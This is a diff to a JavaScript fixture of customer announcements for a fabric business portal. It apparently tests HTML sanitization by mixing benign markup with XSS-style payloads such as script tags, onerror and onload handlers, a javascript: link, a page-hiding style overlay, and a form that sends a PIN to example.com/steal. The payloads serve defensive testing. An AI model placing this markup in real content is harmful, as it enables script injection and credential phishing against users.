@@ -38,6 +38,10 @@ export const announcements = [
   { NOTIFY_ID: '62', NOTIFY_DTLS_ID: '621', CUST_ID: '5001', STATUS: 'READ', ANNOUNCEMENT: '<p>Your credit limit has been revised.</p><ul><li>New limit: Rs. 5,00,000</li><li>Payment term: 30 days</li></ul>' },
   { NOTIFY_ID: '63', NOTIFY_DTLS_ID: '631', CUST_ID: '5002', STATUS: 'UNREAD', ANNOUNCEMENT: '<p>New swatch books of <u>Coastal Blackout</u> are on their way.</p><script>window.__announcementScriptRan = true;</script><img src="x" onerror="window.__announcementScriptRan = true">' },
   { NOTIFY_ID: '64', NOTIFY_DTLS_ID: '641', CUST_ID: '5005', STATUS: 'UNREAD', ANNOUNCEMENT: '<p>Warehouse closed on Sunday for stock taking.</p>' },
+  { NOTIFY_ID: '65', NOTIFY_DTLS_ID: '651', CUST_ID: '5003', STATUS: 'UNREAD', ANNOUNCEMENT: '<h3>Heritage Jacquard restocked</h3><p>Fresh rolls of <b>Heritage Rose &amp; Brass</b> (HER-14 R&amp;B #2) are in the Bhiwandi warehouse.<br>Book before <i>Friday</i>.</p><ol><li>30 m rolls</li><li>Cut pieces from 2 m</li></ol>' },
+  { NOTIFY_ID: '66', NOTIFY_DTLS_ID: '661', CUST_ID: '5003', STATUS: 'UNREAD', ANNOUNCEMENT: '<p>Read the new <a href="javascript:window.__announcementScriptRan=true">return policy</a> before the season.</p><iframe src="https://example.com/track" title="tracker"></iframe><form action="https://example.com/steal"><input name="pin" placeholder="Enter your PIN"></form>' },
+  { NOTIFY_ID: '67', NOTIFY_DTLS_ID: '671', CUST_ID: '5004', STATUS: 'READ', ANNOUNCEMENT: '<style>body { display: none }</style><p style="position:fixed;inset:0;background:red">Payment reminder: invoice INV/25-26/1007 is overdue.</p><svg onload="window.__announcementScriptRan = true"><circle r="4"></circle></svg>' },
+  { NOTIFY_ID: '68', NOTIFY_DTLS_ID: '681', CUST_ID: '5010', STATUS: 'UNREAD', ANNOUNCEMENT: 'Samples of <strong>Carnival Kids Prints</strong> will reach you by courier this week.' },
 ];
 
 /** Recorded locations of representatives (uploads of earlier days). */
